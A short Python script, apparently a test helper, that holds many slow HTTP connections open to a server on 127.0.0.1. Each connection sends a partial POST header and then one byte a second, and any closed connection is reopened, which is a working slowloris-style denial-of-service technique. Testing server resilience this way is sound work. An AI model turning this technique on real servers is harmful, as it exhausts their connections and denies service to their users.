#!/usr/bin/env python3
"""Holds COUNT connections from SOURCE to 127.0.0.1:PORT, each sending the start of a request
and then a byte a second, and opens each again as soon as it is closed: the attack of one
client on a server's connections. Prints "holding" once all were opened, then runs until it
is killed.
   slow-clients.py SOURCE PORT COUNT"""
import resource
import select
import socket
import sys
import time

source, port, count = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
resource.setrlimit(resource.RLIMIT_NOFILE, (max(soft, min(hard, count + 64)), hard))


def opened():
    sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    sock.setblocking(False)
    sock.bind((source, 0))
    try:
        sock.connect(("127.0.0.1", port))
    except BlockingIOError:
        pass
    return sock


def start(sock):
    try:
        sock.send(b"POST / HTTP/1.1\r\nHost: x\r\n")
    except OSError:
        pass


held = [opened() for _ in range(count)]
select.select([], held, [], 5)
for sock in held:
    start(sock)
print("holding", flush=True)
last = time.monotonic()
while True:
    readable, _, _ = select.select(held, [], [], 1)
    for sock in readable:
        try:
            closed = sock.recv(4096) == b""
        except OSError:
            closed = True
        if closed:
            sock.close()
            held.remove(sock)
            again = opened()
            held.append(again)
            select.select([], [again], [], 1)
            start(again)
    if time.monotonic() - last >= 1:
        last = time.monotonic()
        for sock in held:
            try:
                sock.send(b"X")
            except OSError:
                pass
    time.sleep(0.01)
